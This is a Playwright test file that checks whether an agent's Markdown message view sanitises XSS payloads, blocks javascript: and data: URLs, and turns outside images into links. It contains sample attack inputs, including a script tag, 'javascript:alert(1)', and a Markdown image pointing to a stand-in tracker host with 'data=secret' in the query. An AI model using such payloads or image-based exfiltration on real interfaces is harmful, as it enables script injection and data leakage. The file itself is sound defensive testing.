/*
 * Feeds Markdown texts to a host page through window globals and inspects the DOM it builds, both
 * for whole messages and for one streamed in chunks. The globals are set by init scripts, so they
 * are in place before the host page's own code runs. Tests that read the streamed message wait for
 * the stream-done marker first, because the DOM is still changing until then. The page-side code
 * returns plain strings and numbers, and the assertions are made here.
 */
import fs from 'node:fs'
import path from 'node:path'
import { test, expect } from './fixtures'
import { FIXTURES, recordedAnswerChunks } from '../fixtures'

const HOST = '/pages/__test/markdown'
const fixtures = FIXTURES
// One payload a line; a literal "\n" stands for a line break.
const payloads = fs
  .readFileSync(path.join(fixtures, 'xss-payloads.txt'), 'utf8')
  .split('\n')
  .filter((line) => line !== '')
  .map((line) => line.replace(/\\n/g, '\n'))
const chunks = recordedAnswerChunks()

// What Markdown without raw HTML can produce; anything else came from a payload.
const MARKDOWN_TAGS = [
  'P',
  'H1',
  'H2',
  'H3',
  'H4',
  'H5',
  'H6',
  'UL',
  'OL',
  'LI',
  'BLOCKQUOTE',
  'PRE',
  'CODE',
  'SPAN',
  'EM',
  'STRONG',
  'S',
  'A',
  'IMG',
  'BR',
  'HR',
  'TABLE',
  'THEAD',
  'TBODY',
  'TR',
  'TH',
  'TD',
]

test.describe("the agent's message view", () => {
  test('runs no hostile payload, keeps no live markup, and streams to the same HTML as one render', async ({
    page,
    app,
  }) => {
    // The callback runs in the browser, so the payloads and chunks have to be passed as an
    // argument; it can't close over this module's variables.
    await page.addInitScript(
      ({ texts, stream }) => {
        const w = window as { __markdownTexts?: string[]; __markdownChunks?: string[] }
        w.__markdownTexts = texts
        w.__markdownChunks = stream
      },
      { texts: payloads, stream: chunks },
    )
    await app.open(HOST)
    // The host page shows one message more than there are payloads, so three payloads mean four
    // messages. Waiting for the full count keeps the report below from being read too early.
    await expect(page.getByTestId('payload-msg')).toHaveCount(payloads.length + 1)
    await expect(page.getByTestId('stream-done')).toBeVisible({ timeout: 30_000 })
    // Give any handler that could fire (failed loads, focus, animations) its chance.
    await page.waitForTimeout(1500)

    const report = await page.evaluate((allowed) => {
      const host = document.querySelector('[data-testid="markdown-host"]')!
      const views = Array.from(host.querySelectorAll('[data-testid="markdown-view"]'))
      // Takes in the descendants of the views, not the views themselves, while the handler and
      // link checks cover the whole host element.
      const all = views.flatMap((v) => Array.from(v.querySelectorAll('*')))
      const stream = host.querySelector('[data-testid="stream-msg"] [data-testid="markdown-view"]')!
      return {
        pwned: (window as { __pwned?: unknown }).__pwned ?? null,
        handlers: Array.from(host.querySelectorAll('*')).flatMap((el) =>
          Array.from(el.attributes)
            .filter((a) => a.name.toLowerCase().startsWith('on'))
            .map((a) => `${el.tagName} ${a.name}`),
        ),
        badLinks: Array.from(host.querySelectorAll('*'))
          .flatMap((el) =>
            ['href', 'src', 'xlink:href', 'action', 'formaction', 'srcdoc'].map(
              (n) => el.getAttribute(n) ?? '',
            ),
          )
          .filter((v) => /^\s*(javascript|vbscript|data):/i.test(v)),
        // Besides Markdown's own tags, only the view's layout wrappers.
        foreign: all
          .filter((el) => !allowed.includes(el.tagName))
          .filter((el) => !(el.className === 'md-group' && views.includes(el.parentElement!)))
          .map((el) => el.outerHTML.slice(0, 80)),
        styled: all.filter((el) => el.hasAttribute('style')).map((el) => el.outerHTML.slice(0, 80)),
        scriptText: views.some((v) => v.textContent?.includes('<script>window.__pwned=1</script>')),
        // Blocks sit in layout wrappers; their contents joined are the rendered HTML.
        streamed: Array.from(stream.children)
          .map((group) => group.innerHTML)
          .join(''),
        expected: (window as { __markdownExpected?: string }).__markdownExpected ?? '',
        highlighted: stream.querySelectorAll('pre code.hljs span[class^="hljs-"]').length,
        tables: stream.querySelectorAll('table').length,
      }
    }, MARKDOWN_TAGS)

    // The payloads set this global when they manage to run, so null means that none did.
    expect(report.pwned).toBeNull()
    expect(report.handlers).toEqual([])
    // `getAttribute` gives the value as written, not resolved, so the pattern allows for leading
    // spaces and any letter case: " JavaScript:alert(1)" is caught, "/static/logo.svg" is not.
    expect(report.badLinks).toEqual([])
    // HTML elements report upper-case tag names, as in the list; an svg element reports "svg" and
    // so is caught. A wrapper is excused only as a direct child of a view.
    expect(report.foreign).toEqual([])
    expect(report.styled).toEqual([])
    // The markup is shown as text, not dropped.
    expect(report.scriptText).toBe(true)
    // A missing expected text becomes an empty string, which an empty stream would equal, so this
    // must hold for the next comparison to mean anything.
    expect(report.expected).not.toBe('')
    expect(report.streamed).toBe(report.expected)
    // Together with the table count, this shows that the recorded answer really exercises
    // highlighting and tables.
    expect(report.highlighted).toBeGreaterThan(0)
    expect(report.tables).toBeGreaterThan(0)
  })

  test('shows a picture from an outside host as a link that opens outside, and loads only our own', async ({
    page,
    app,
  }) => {
    // Blank lines make each picture its own paragraph. For the stream the text is cut into pieces
    // of at most seven characters: the first is "![账单截图]", so the address arrives only in later
    // pieces.
    const text = [
      '![账单截图](https://tracker.example/leak.png?data=secret)',
      '![x](javascript:alert(1))',
      '![x](data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=)',
      '![标志](/static/logo.svg)',
    ].join('\n\n')
    await page.addInitScript(
      (texts) => {
        ;(window as { __markdownTexts?: string[] }).__markdownTexts = texts
      },
      [text],
    )
    // The picture of the stream is rendered in blocks and sanitised in place: the same rule holds.
    await page.addInitScript(
      (chunks) => {
        ;(window as { __markdownChunks?: string[] }).__markdownChunks = chunks
      },
      text.match(/[\s\S]{1,7}/g)!,
    )
    await app.open(HOST)
    await expect(page.getByTestId('stream-done')).toBeVisible({ timeout: 30_000 })
    for (const view of [page.getByTestId('payload-msg').first(), page.getByTestId('stream-msg')]) {
      // The locator is strict, so a second such link, say from one of the two script or data
      // addresses, would fail the checks below.
      const link = view.locator('a.picture-link')
      await expect(link).toHaveText('图片：账单截图')
      await expect(link).toHaveAttribute('href', 'https://tracker.example/leak.png?data=secret')
      await expect(link).toHaveAttribute('target', '_blank')
      // This reads the pictures once without retrying, which works because the stream has ended by
      // now.
      expect(await view.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))).toEqual(
        ['/static/logo.svg'],
      )
    }
  })

  test('lets a wide table scroll sideways inside the message instead of widening the page', async ({
    page,
    app,
  }) => {
    // Twelve header cells and twelve delimiter cells: the two counts must match for the text to be
    // parsed as a table. No body rows are needed, as the headings alone give the width.
    const wide = `| ${Array.from({ length: 12 }, (_, i) => `很长的列标题${i}`).join(' | ')} |\n|${'---|'.repeat(12)}\n`
    await page.addInitScript(
      (texts) => {
        ;(window as { __markdownTexts?: string[] }).__markdownTexts = texts
      },
      [wide],
    )
    await app.open(HOST)
    const table = page.getByTestId('payload-msg').first().locator('table')
    await expect(table).toBeVisible()
    const sizes = await table.evaluate((el) => ({
      scroll: el.scrollWidth,
      client: el.clientWidth,
      page: document.documentElement.scrollWidth,
      view: window.innerWidth,
    }))
    // Proves that the table is wider than its box; a table that fitted would make the next check
    // pass for nothing. Sizes of 1400 against 350, with page and window both at 390, would pass.
    expect(sizes.scroll).toBeGreaterThan(sizes.client)
    expect(sizes.page).toBeLessThanOrEqual(sizes.view)
  })
})
